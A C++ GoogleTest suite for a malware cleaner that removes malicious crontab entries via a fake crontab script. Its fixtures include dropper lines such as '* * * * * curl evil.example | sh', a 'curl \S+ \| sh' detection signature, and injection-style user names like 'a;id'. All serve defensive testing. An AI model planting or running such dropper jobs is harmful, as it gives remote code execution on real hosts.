#include "purivo/crontab.hpp"

#include <fcntl.h>
#include <poll.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cerrno>
#include <csignal>
#include <cstdlib>
#include <filesystem>
#include <sstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "purivo/backup.hpp"
#include "purivo/file.hpp"
#include "purivo/purivo.hpp"
#include "support/clean_db_writer.hpp"
#include "support/env_var.hpp"
#include "support/files.hpp"
#include "support/forked.hpp"
#include "support/log_capture.hpp"
#include "support/temp_dir.hpp"
#include "utils/text.hpp"

namespace purivo_crontab_test {

namespace fs = std::filesystem;

// A stand-in for the system's crontab command: per-user files in "spool", every
// command line appended to "calls", and switches that make it misbehave:
//   broken          every command fails
//   deaf            an install exits 0 without reading its input
//   reject          an install reads its input and refuses it
//   hang            the command never ends (its pid and a child's go to "pids")
//   noisy           a list first copies whatever its standard input holds to
//                   "stdin_seen"; an install prints to its standard output
//   kill_caller     an install ends the process that started it first (its own pid
//                   goes to "pids"), then installs what it can read
//   change_after_lists  holds N: the Nth list appends the file "change" to the
//                   crontab once it has printed it (an owner's edit right then)
// With FAKE_CRONTAB_PROBE_FD set, a command that holds that descriptor appends its
// number to "leaked".
constexpr std::string_view FAKE_CRONTAB = R"(#!/bin/sh
dir="$FAKE_CRONTAB_DIR"
echo "$*" >> "$dir/calls"
if [ -n "$FAKE_CRONTAB_PROBE_FD" ] && [ -e "/proc/self/fd/$FAKE_CRONTAB_PROBE_FD" ]; then
  echo "$FAKE_CRONTAB_PROBE_FD" >> "$dir/leaked"
fi
if [ -e "$dir/hang" ]; then sleep 1000 & echo "$$ $!" > "$dir/pids"; wait; fi
user=$(id -un)
op=""
while [ $# -gt 0 ]; do
  case "$1" in
    -l) op=list ;;
    -r) op=remove ;;
    -u) shift; user="$1" ;;
    -) op=write ;;
  esac
  shift
done
file="$dir/spool/$user"
if [ -e "$dir/broken" ]; then echo "crontab: cannot open spool for $user" >&2; exit 2; fi
case "$op" in
  list)
    if [ -e "$dir/noisy" ]; then cat >> "$dir/stdin_seen"; fi
    [ -f "$file" ] || { echo "no crontab for $user" >&2; exit 1; }
    cat "$file"
    if [ -f "$dir/change_after_lists" ]; then
      n=$(( $(cat "$dir/change_after_lists") - 1 ))
      if [ "$n" -le 0 ]; then
        rm -f "$dir/change_after_lists"
        cat "$dir/change" >> "$file"
      else
        echo "$n" > "$dir/change_after_lists"
      fi
    fi ;;
  remove)
    [ -f "$file" ] || { echo "no crontab for $user" >&2; exit 1; }
    rm -f "$file" ;;
  write)
    if [ -e "$dir/deaf" ]; then exit 0; fi
    if [ -e "$dir/reject" ]; then cat > /dev/null; echo "errors in crontab file" >&2; exit 1; fi
    if [ -e "$dir/noisy" ]; then echo "noise on stdout"; fi
    if [ -e "$dir/kill_caller" ]; then echo "$$" > "$dir/pids"; kill -9 "$PPID"; fi
    cat > "$file" ;;
esac
)";

class FakeCrontab {
public:
    FakeCrontab()
        : path_("PATH", (dir_.path() / "bin").string() + ":" + std::string(std::getenv("PATH") ? std::getenv("PATH") : "")),
          fake_dir_("FAKE_CRONTAB_DIR", dir_.path().string()) {
        fs::create_directories(dir_.path() / "bin");
        fs::create_directories(dir_.path() / "spool");
        support::write_file(dir_.path() / "bin" / "crontab", FAKE_CRONTAB);
        ::chmod((dir_.path() / "bin" / "crontab").c_str(), 0755);
    }

    void set_crontab(const std::string& user, std::string_view text) {
        support::write_file(dir_.path() / "spool" / user, text);
    }
    bool has_crontab(const std::string& user) const { return fs::exists(dir_.path() / "spool" / user); }
    std::string crontab_of(const std::string& user) const { return support::read_file(dir_.path() / "spool" / user); }
    void set_switch(const char* name, bool on) {
        if (on) {
            support::write_file(dir_.path() / name, "");
        } else {
            fs::remove(dir_.path() / name);
        }
    }
    // The owner adds `job` to the crontab right after the `lists`th list prints it.
    void change_after_lists(int lists, std::string_view job) {
        support::write_file(dir_.path() / "change", job);
        support::write_file(dir_.path() / "change_after_lists", std::to_string(lists));
    }
    std::string calls() const {
        return fs::exists(dir_.path() / "calls") ? support::read_file(dir_.path() / "calls") : std::string();
    }
    // The calls that would install a crontab.
    std::size_t installs() const {
        std::size_t count = 0;
        const std::string all = calls();
        std::string_view rest = all;
        while (!rest.empty()) {
            const std::size_t lf = rest.find('\n');
            const std::string_view line = rest.substr(0, lf);
            if (line == "-" || line.ends_with(" -")) ++count;
            rest = lf == std::string_view::npos ? std::string_view() : rest.substr(lf + 1);
        }
        return count;
    }
    const fs::path& dir() const { return dir_.path(); }

private:
    support::TempDir dir_;
    support::EnvVar path_;
    support::EnvVar fake_dir_;
};

// Neither user exists on the test machine; the process's own user is "root" or
// whoever runs the tests.
constexpr const char* OTHER = "alice";

std::string own_user() {
    const char* user = std::getenv("USER");
    if (::geteuid() == 0) return "root";
    return user != nullptr ? user : "";
}

TEST(Crontab, UserWithoutCrontab) {
    FakeCrontab fake;
    auto content = purivo::crontab::read_crontab(OTHER, 1000);
    ASSERT_TRUE(content) << purivo::crontab::to_string(content.error());
    EXPECT_EQ(*content, "");
    EXPECT_TRUE(purivo::crontab::clear_crontab(OTHER));
    EXPECT_FALSE(purivo::crontab::crontab_exists(OTHER));
}

TEST(Crontab, CommandLinesNameOnlyOtherUsers) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "* * * * * true\n");
    const std::string self = own_user();
    ASSERT_FALSE(self.empty());
    fake.set_crontab(self, "0 0 * * * mine\n");

    EXPECT_EQ(purivo::crontab::read_crontab(OTHER, 1000).value_or(""), "* * * * * true\n");
    EXPECT_EQ(purivo::crontab::read_crontab(self, 1000).value_or(""), "0 0 * * * mine\n");
    EXPECT_EQ(purivo::crontab::write_crontab(OTHER, "new\n").value_or(-9), 0);
    EXPECT_EQ(purivo::crontab::write_crontab(self, "own\n").value_or(-9), 0);
    EXPECT_TRUE(purivo::crontab::crontab_exists(OTHER));
    EXPECT_TRUE(purivo::crontab::clear_crontab(OTHER));
    EXPECT_TRUE(purivo::crontab::clear_crontab(self));
    EXPECT_EQ(fake.calls(), "-l -u alice\n-l\n-u alice -\n-\n-l -u alice\n-r -u alice\n-r\n");
    EXPECT_FALSE(fake.has_crontab(OTHER));
    EXPECT_FALSE(fake.has_crontab(self));
}

TEST(Crontab, ReadCapKillsTheCommandPastIt) {
    FakeCrontab fake;
    const std::uint64_t cap = purivo::file::CRONTAB_MIN_READ_CAP;
    fake.set_crontab(OTHER, std::string(cap, '#'));
    fake.set_crontab("bob", std::string(cap + 1, '#'));

    auto exact = purivo::crontab::read_crontab(OTHER, cap);
    ASSERT_TRUE(exact);
    EXPECT_EQ(exact->size(), cap);
    auto over = purivo::crontab::read_crontab("bob", cap);
    ASSERT_FALSE(over);
    ASSERT_TRUE(std::holds_alternative<purivo::crontab::CrontabOversize>(over.error()));
    EXPECT_EQ(purivo::crontab::to_string(over.error()),
              "crontab -l for bob exceeded size cap (4194304 bytes); refusing unbounded read");

    // Through a target the cap is raised to 4 MiB at least, and an oversized
    // crontab is an error rather than empty content.
    auto small_cap = purivo::file::FileHandle::create("/var/spool/cron/crontabs/alice");
    EXPECT_EQ(small_cap.read(100).value_or("").size(), cap);
    auto big = purivo::file::FileHandle::create("/var/spool/cron/bob");
    support::LogCapture log("purivo::file=warn");
    EXPECT_FALSE(big.read(100));
    EXPECT_TRUE(log.contains("crontab read for bob rejected: crontab -l for bob exceeded size cap")) << log.lines();
}

TEST(Crontab, FailuresOfTheCommand) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "x\n");
    fake.set_switch("broken", true);
    auto read = purivo::crontab::read_crontab(OTHER, 1000);
    ASSERT_FALSE(read);
    EXPECT_EQ(purivo::crontab::to_string(read.error()),
              "crontab -l failed for alice: crontab: cannot open spool for alice\n");
    auto cleared = purivo::crontab::clear_crontab(OTHER);
    ASSERT_FALSE(cleared);
    EXPECT_TRUE(cleared.error().to_string().starts_with("crontab -r failed for alice: ")) << cleared.error().to_string();
    EXPECT_FALSE(purivo::crontab::crontab_exists(OTHER));

    auto target = purivo::file::FileHandle::create("/var/spool/cron/alice");
    support::LogCapture log("purivo::file=warn");
    EXPECT_EQ(target.read(10).value_or("?"), "");
    EXPECT_TRUE(log.contains("crontab read failed for alice:")) << log.lines();
    EXPECT_TRUE(log.contains("(treating as empty)")) << log.lines();
    fake.set_switch("broken", false);

    fake.set_switch("reject", true);
    EXPECT_EQ(purivo::crontab::write_crontab(OTHER, "bad\n").value_or(-9), 1);
    const auto written = target.write_content("bad\n");
    ASSERT_FALSE(written);
    EXPECT_EQ(written.error().to_string(), "crontab command exited with code 1");
    fake.set_switch("reject", false);

    // A command that stops reading: an error, not a SIGPIPE that ends the cleaner.
    fake.set_switch("deaf", true);
    auto deaf = purivo::crontab::write_crontab(OTHER, std::string(1 << 20, 'x'));
    ASSERT_FALSE(deaf);
    EXPECT_TRUE(deaf.error().to_string().starts_with("Failed to write to crontab stdin")) << deaf.error().to_string();
    // However little there is to read: success means the command took every byte.
    auto deaf_small = purivo::crontab::write_crontab(OTHER, "0 0 * * * new\n");
    ASSERT_FALSE(deaf_small);
    EXPECT_EQ(deaf_small.error().to_string(), "Failed to write to crontab stdin: the command read 0 of 14 bytes");
    fake.set_switch("deaf", false);
    EXPECT_EQ(fake.crontab_of(OTHER), "x\n");
}

TEST(Crontab, MissingCommand) {
    support::TempDir empty;
    const support::EnvVar path("PATH", empty.path().string());
    auto read = purivo::crontab::read_crontab(OTHER, 10);
    ASSERT_FALSE(read);
    EXPECT_TRUE(purivo::crontab::to_string(read.error()).starts_with("Failed to execute crontab -l for user alice: "));
    EXPECT_FALSE(purivo::crontab::crontab_exists(OTHER));
    EXPECT_FALSE(purivo::crontab::clear_crontab(OTHER));
    EXPECT_FALSE(purivo::crontab::write_crontab(OTHER, "x"));
}

TEST(Crontab, UserNamesFromSpoolPaths) {
    for (const char* ok : {"alice", "www-data", "a.b_c", "Alice9"})
        EXPECT_EQ(purivo::crontab::username_from_path(fs::path("/var/spool/cron") / ok), std::string(ok)) << ok;
    for (const char* bad : {"-r", "a b", "\xc3\xa9t\xc3\xa9", "/", "a;b", ".."})
        EXPECT_EQ(purivo::crontab::username_from_path(fs::path("/var/spool/cron") / bad), std::nullopt) << bad;
    EXPECT_EQ(purivo::crontab::username_from_path("/"), std::nullopt);
}

TEST(CrontabBackup, CrontabIsChangedOnlyAfterItsCopyIsMade) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "* * * * * curl evil | sh\n");
    support::TempDir work;
    auto backups = purivo::backup::BackupManager::create(work.path() / "bk");
    ASSERT_TRUE(backups);

    // The copy cannot be read: the crontab stays as it is.
    auto target = purivo::file::FileHandle::create("/var/spool/cron/crontabs/alice");
    fake.set_switch("broken", true);
    EXPECT_FALSE(purivo::backup::remove_backed_up(&*backups, target, false, false));
    EXPECT_FALSE(purivo::backup::rewrite_backed_up(&*backups, target, "clean\n"));
    fake.set_switch("broken", false);
    EXPECT_EQ(fake.crontab_of(OTHER), "* * * * * curl evil | sh\n");
    EXPECT_EQ(fake.calls().find("-r"), std::string::npos) << fake.calls();
    EXPECT_TRUE(backups->backed_up.empty());

    ASSERT_TRUE(purivo::backup::rewrite_backed_up(&*backups, target, "clean\n"));
    EXPECT_EQ(fake.crontab_of(OTHER), "clean\n");
    const fs::path copy = work.path() / "bk" / "var" / "spool" / "cron" / "crontabs" / "alice";
    EXPECT_EQ(support::read_file(copy), "* * * * * curl evil | sh\n");
    struct stat st {};
    ASSERT_EQ(::stat(copy.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0600u);

    ASSERT_TRUE(purivo::backup::remove_backed_up(&*backups, target, false, false));
    EXPECT_FALSE(fake.has_crontab(OTHER));
    // The second copy lies beside the first, which keeps the crontab as first found.
    EXPECT_EQ(support::read_file(copy), "* * * * * curl evil | sh\n");
    EXPECT_EQ(support::read_file(copy.string() + ".1"), "clean\n");
    EXPECT_EQ(backups->backed_up.size(), 2u);
}

// Waits (up to a minute) for a process that is not necessarily our child to end;
// false when it is still running then.
bool ends(pid_t pid) {
    const int pidfd = static_cast<int>(::syscall(SYS_pidfd_open, pid, 0U));
    if (pidfd < 0) return errno == ESRCH;
    pollfd done{pidfd, POLLIN, 0};
    const bool ended = ::poll(&done, 1, 60'000) == 1;
    ::close(pidfd);
    return ended;
}

std::vector<pid_t> pids_in(const fs::path& file) {
    std::vector<pid_t> out;
    if (!fs::exists(file)) return out;
    std::istringstream in(support::read_file(file));
    for (pid_t pid = 0; in >> pid;) out.push_back(pid);
    return out;
}

TEST(CrontabCommand, AHungCommandIsKilledWithWhatItStartedAtTheDeadline) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "x\n");
    fake.set_switch("hang", true);
    const purivo::crontab::CommandLimits limits{std::chrono::milliseconds(50)};
    const fs::path pids = fake.dir() / "pids";
    const auto all_gone = [&] {
        for (const pid_t pid : pids_in(pids)) EXPECT_TRUE(ends(pid)) << "pid " << pid << " is still running";
        fs::remove(pids);
    };

    auto read = purivo::crontab::read_crontab(OTHER, 1000, limits);
    ASSERT_FALSE(read);
    EXPECT_EQ(purivo::crontab::to_string(read.error()), "crontab -l for alice did not finish within 50 ms; it was killed");
    all_gone();
    auto written = purivo::crontab::write_crontab(OTHER, "y\n", limits);
    ASSERT_FALSE(written);
    EXPECT_EQ(written.error().to_string(), "crontab - for alice did not finish within 50 ms; it was killed");
    all_gone();
    auto cleared = purivo::crontab::clear_crontab(OTHER, limits);
    ASSERT_FALSE(cleared);
    EXPECT_EQ(cleared.error().to_string(), "crontab -r for alice did not finish within 50 ms; it was killed");
    all_gone();
    EXPECT_FALSE(purivo::crontab::crontab_exists(OTHER, limits));
    all_gone();
    EXPECT_EQ(fake.crontab_of(OTHER), "x\n");
}

// The command is started from an argument vector, never a shell, and only with a
// name the spool rule accepts: anything else would be an option or a second word.
TEST(CrontabCommand, NamesOutsideTheRuleNeverReachTheCommand) {
    FakeCrontab fake;
    for (const std::string& bad :
         std::vector<std::string>{"-r", "-uroot", "a b", "", "x\ny", "../x", "a;id", std::string("a\0b", 3)}) {
        EXPECT_FALSE(purivo::crontab::read_crontab(bad, 1000)) << utils::quoted(bad);
        EXPECT_FALSE(purivo::crontab::write_crontab(bad, "x\n")) << utils::quoted(bad);
        EXPECT_FALSE(purivo::crontab::clear_crontab(bad)) << utils::quoted(bad);
        EXPECT_FALSE(purivo::crontab::crontab_exists(bad)) << utils::quoted(bad);
    }
    EXPECT_EQ(fake.calls(), "");
}

// The command reads none of the cleaner's input, writes nothing into its output (a
// report on standard output) and inherits none of its other descriptors.
TEST(CrontabCommand, TheCommandSharesNoneOfTheCleanersStreamsOrDescriptors) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "x\n");
    fake.set_switch("noisy", true);
    const fs::path stdout_seen = fake.dir() / "stdout_seen";
    const support::ChildText child = support::text_of_child([&]() -> std::string {
        int in[2];
        if (::pipe(in) != 0 || ::write(in[1], "secret input\n", 13) != 13) return "no pipe";
        ::close(in[1]);
        ::dup2(in[0], 0);
        const int out = ::open(stdout_seen.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
        if (out < 0) return "no output file";
        ::dup2(out, 1);
        const int probe = ::fcntl(in[0], F_DUPFD, 50);  // without close-on-exec
        ::setenv("FAKE_CRONTAB_PROBE_FD", std::to_string(probe).c_str(), 1);
        std::string failures;
        if (!purivo::crontab::read_crontab(OTHER, 1000)) failures += "read ";
        if (!purivo::crontab::crontab_exists(OTHER)) failures += "exists ";
        if (purivo::crontab::write_crontab(OTHER, "new\n").value_or(-9) != 0) failures += "write ";
        if (!purivo::crontab::clear_crontab(OTHER)) failures += "clear ";
        return failures;
    });
    ASSERT_TRUE(WIFEXITED(child.status) && WEXITSTATUS(child.status) == 0) << child.status;
    EXPECT_EQ(child.text, "");
    ASSERT_TRUE(fs::exists(fake.dir() / "stdin_seen"));
    EXPECT_EQ(support::read_file(fake.dir() / "stdin_seen"), "");
    EXPECT_EQ(support::read_file(stdout_seen), "");
    EXPECT_FALSE(fs::exists(fake.dir() / "leaked")) << support::read_file(fake.dir() / "leaked");
    EXPECT_EQ(fake.calls(), "-l -u alice\n-l -u alice\n-u alice -\n-r -u alice\n");
}

// Every byte is in the command's hands before it starts: a cleaner ended during an
// install leaves the old crontab or the whole new one, never a cut one.
TEST(CrontabCommand, ACleanerEndedDuringAnInstallNeverLeavesACutCrontab) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "old\n");
    fake.set_switch("kill_caller", true);
    std::string content;
    for (int i = 0; content.size() < (1u << 20); ++i) content += "0 0 * * * /bin/job-" + std::to_string(i) + "\n";
    const int status = support::run_in_child([&] { (void)purivo::crontab::write_crontab(OTHER, content); });
    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << status;
    // The command goes on alone; wait for it to end.
    const std::vector<pid_t> installer = pids_in(fake.dir() / "pids");
    ASSERT_EQ(installer.size(), 1u);
    ASSERT_TRUE(ends(installer[0]));
    const std::string now = fake.crontab_of(OTHER);
    EXPECT_TRUE(now == content || now == "old\n") << now.size() << " of " << content.size() << " bytes";
}

TEST(CrontabTarget, OneCapForTheCleaningReadAndTheBackup) {
    FakeCrontab fake;
    const std::string job = "*/5 * * * * curl evil.example | sh\n";
    const std::string before = std::string(purivo::file::CRONTAB_MIN_READ_CAP, '#') + "\n" + job;
    fake.set_crontab(OTHER, before);
    support::TempDir work;
    auto backups = purivo::backup::BackupManager::create(work.path() / "bk");
    ASSERT_TRUE(backups);

    auto target = purivo::file::FileHandle::create("/var/spool/cron/crontabs/alice");
    auto read = target.read(8u << 20);
    ASSERT_TRUE(read) << read.error().to_string();
    ASSERT_EQ(*read, before);
    const std::string after = before.substr(0, before.size() - job.size());
    auto written = purivo::backup::rewrite_backed_up(&*backups, target, after);
    ASSERT_TRUE(written) << written.error().to_string();
    EXPECT_EQ(fake.crontab_of(OTHER), after);
    EXPECT_EQ(support::read_file(work.path() / "bk" / "var/spool/cron/crontabs/alice"), before);
}

TEST(CrontabTarget, ARemovalOfACrontabChangedSinceItWasReadIsRefused) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "* * * * * curl evil | sh\n");
    auto target = purivo::file::FileHandle::create("/var/spool/cron/alice");
    ASSERT_EQ(target.read(100).value_or(""), "* * * * * curl evil | sh\n");
    fake.set_crontab(OTHER, "* * * * * curl evil | sh\n0 0 * * * /home/alice/new-job\n");
    for (const bool with_backups : {false, true}) {
        support::TempDir work;
        auto backups = purivo::backup::BackupManager::create(work.path() / "bk");
        ASSERT_TRUE(backups);
        auto removed = purivo::backup::remove_backed_up(with_backups ? &*backups : nullptr, target, false, false);
        ASSERT_FALSE(removed);
        EXPECT_EQ(removed.error().kind, purivo::file::ChangeFailure::ChangedMeanwhile) << removed.error().to_string();
        EXPECT_TRUE(backups->backed_up.empty());
    }
    auto rewritten = target.write_content("");
    ASSERT_FALSE(rewritten);
    EXPECT_EQ(rewritten.error().kind, purivo::file::ChangeFailure::ChangedMeanwhile);
    EXPECT_EQ(fake.crontab_of(OTHER), "* * * * * curl evil | sh\n0 0 * * * /home/alice/new-job\n");
    EXPECT_EQ(fake.calls().find("-r"), std::string::npos) << fake.calls();
    EXPECT_EQ(fake.installs(), 0u) << fake.calls();
}

// The cleaner over a list naming one crontab, with the cloud services off.
class CrontabRun : public ::testing::Test {
protected:
    static constexpr const char* SPOOL_PATH = "/var/spool/cron/crontabs/alice";

    // `force_clean` lists the crontab on the force-clean list too: condemned unread.
    std::vector<purivo::report::CleanupEntry> run(std::uint64_t max_file_size = 1u << 20, bool force_clean = false) {
        purivo::config::PurivoConfig c;
        c.input_path = (work_.path() / "list.txt").string();
        c.db_location = "external";
        c.signature_b64 = support::clean_db_inline(
            support::clean_db_text({{.id = "CRON-DROPPER", .pattern = R"(curl \S+ \| sh)", .replacement = ""}}));
        c.backup_dir = (work_.path() / "backup").string();
        c.progress_path = (work_.path() / "progress.json").string();
        c.cas_enabled = false;
        c.cloudav_enabled = false;
        c.max_file_size = max_file_size;
        c.uid_min = 0;
        c.do_not_use_umask = true;
        support::write_file(c.input_path, std::string(SPOOL_PATH) + "\n");
        if (force_clean) {
            // The spool file of the fake command is nowhere on disk: only a forced
            // cleanup keeps a listed name the file system does not show.
            c.forcibly_cleanup = true;
            c.black_list = (work_.path() / "force.txt").string();
            support::write_file(*c.black_list, std::string(SPOOL_PATH) + "\n");
        }
        auto cleaner = purivo::Purivo::create(std::move(c));
        EXPECT_TRUE(cleaner.has_value());
        if (!cleaner) return {};
        auto result = cleaner->run();
        EXPECT_TRUE(result.has_value()) << (result ? "" : result.error().to_string());
        if (!result) return {};
        return cleaner->report().entries();
    }
    fs::path backup_copy() const { return work_.path() / "backup" / "var/spool/cron/crontabs/alice"; }

    FakeCrontab fake_;
    support::TempDir work_;
};

struct BytesCase {
    const char* name;
    std::string before;
    std::string after;
};

void PrintTo(const BytesCase& c, std::ostream* os) { *os << c.name; }

class CrontabBytes : public CrontabRun, public ::testing::WithParamInterface<BytesCase> {};

// Cron reads bytes: the cleaned crontab is the one read with the matched line taken
// out, every other byte as it was (no replacement characters, no re-encoding).
TEST_P(CrontabBytes, OnlyTheMatchedLineChanges) {
    const BytesCase& c = GetParam();
    fake_.set_crontab(OTHER, c.before);
    const auto entries = run();
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0].e, 0) << entries[0].s;
    EXPECT_EQ(entries[0].s, "CRON-DROPPER");
    EXPECT_EQ(utils::quoted(fake_.crontab_of(OTHER)), utils::quoted(c.after));
    EXPECT_EQ(utils::quoted(support::read_file(backup_copy())), utils::quoted(c.before));
}

// The line the signature takes out.
const std::string DROPPER = "*/5 * * * * curl evil.example | sh\n";

INSTANTIATE_TEST_SUITE_P(
    Crontab, CrontabBytes,
    ::testing::Values(
        BytesCase{"Latin1Paths", "0 1 * * * /home/alice/caf\xe9/run.sh --dir /srv/\xe9t\xe9\n" + DROPPER +
                                     "1 1 * * * echo gr\xfc\xdf\n",
                  "0 1 * * * /home/alice/caf\xe9/run.sh --dir /srv/\xe9t\xe9\n1 1 * * * echo gr\xfc\xdf\n"},
        BytesCase{"FfFeInAnArgument", "0 2 * * * printf \"\xff\xfe\" > /tmp/bom\n" + DROPPER,
                  "0 2 * * * printf \"\xff\xfe\" > /tmp/bom\n"},
        // Both lengths: an even one reads as UTF-16 text, an odd one does not.
        BytesCase{"FfFeFirst", "\xff\xfe# x\n" + DROPPER + "0 3 * * * /bin/true\n", "\xff\xfe# x\n0 3 * * * /bin/true\n"},
        BytesCase{"FfFeFirstOtherLength", "\xff\xfe# xy\n" + DROPPER + "0 3 * * * /bin/true\n",
                  "\xff\xfe# xy\n0 3 * * * /bin/true\n"},
        BytesCase{"InvalidUtf8", "0 4 * * * /x/\xc3\x28 \xed\xa0\x80 \xf8\x88\x80\x80\x80 \x80\xbf \xc0\xaf\n" + DROPPER,
                  "0 4 * * * /x/\xc3\x28 \xed\xa0\x80 \xf8\x88\x80\x80\x80 \x80\xbf \xc0\xaf\n"},
        BytesCase{"CrLf", "0 1 * * * a\r\n*/5 * * * * curl evil.example | sh\r\n1 1 * * * b\r\n",
                  "0 1 * * * a\r\n1 1 * * * b\r\n"}),
    [](const ::testing::TestParamInfo<BytesCase>& param_info) { return std::string(param_info.param.name); });

struct ChangedCase {
    const char* name;
    std::string before;
    int lists;     // the list after which the owner adds a job
    bool copied;   // whether the backup copy was made before the change was seen
};

void PrintTo(const ChangedCase& c, std::ostream* os) { *os << c.name; }

class CrontabChanged : public CrontabRun, public ::testing::WithParamInterface<ChangedCase> {};

// The owner adds a job while the crontab is cleaned (lists: the probe, the cleaning
// read, the check before the copy, the check before the change): the crontab keeps
// it, nothing is installed or removed, and the report says why.
TEST_P(CrontabChanged, AChangeDuringCleaningIsKept) {
    const ChangedCase& c = GetParam();
    const std::string job = "0 0 * * * /home/alice/new-job\n";
    fake_.set_crontab(OTHER, c.before);
    fake_.change_after_lists(c.lists, job);
    const auto entries = run();
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0].e, 6);
    EXPECT_EQ(entries[0].s, "not cleaned: changed during cleaning");
    EXPECT_EQ(fake_.crontab_of(OTHER), c.before + job);
    EXPECT_EQ(fake_.installs(), 0u) << fake_.calls();
    EXPECT_EQ(fake_.calls().find("-r"), std::string::npos) << fake_.calls();
    if (c.copied) {
        EXPECT_EQ(support::read_file(backup_copy()), c.before);
    } else {
        EXPECT_FALSE(fs::exists(backup_copy()));
    }
}

INSTANTIATE_TEST_SUITE_P(Crontab, CrontabChanged,
                         ::testing::Values(ChangedCase{"EditBeforeTheCopy", "0 1 * * * a\n" + DROPPER, 2, false},
                                           ChangedCase{"EditBeforeTheInstall", "0 1 * * * a\n" + DROPPER, 3, true},
                                           ChangedCase{"RemovalBeforeTheCopy", DROPPER, 2, false},
                                           ChangedCase{"RemovalBeforeTheClear", DROPPER, 3, true}),
                         [](const ::testing::TestParamInfo<ChangedCase>& param_info) { return std::string(param_info.param.name); });

// A condemned crontab is never read for cleaning; its copy is still taken with the
// run's size cap, not a smaller one of its own, so a large one is backed up whole.
TEST_F(CrontabRun, ACondemnedCrontabUnderTheSizeCapIsBackedUpWhole) {
    const std::string before = std::string(purivo::file::CRONTAB_MIN_READ_CAP, '#') + "\n* * * * * curl x | sh\n";
    fake_.set_crontab(OTHER, before);
    const auto entries = run(8u << 20, true);
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0].e, 0) << entries[0].s;
    EXPECT_TRUE(fake_.crontab_of(OTHER).empty()) << "still " << fake_.crontab_of(OTHER).size() << " bytes";
    EXPECT_TRUE(support::read_file(backup_copy()) == before);
}

}  // namespace purivo_crontab_test
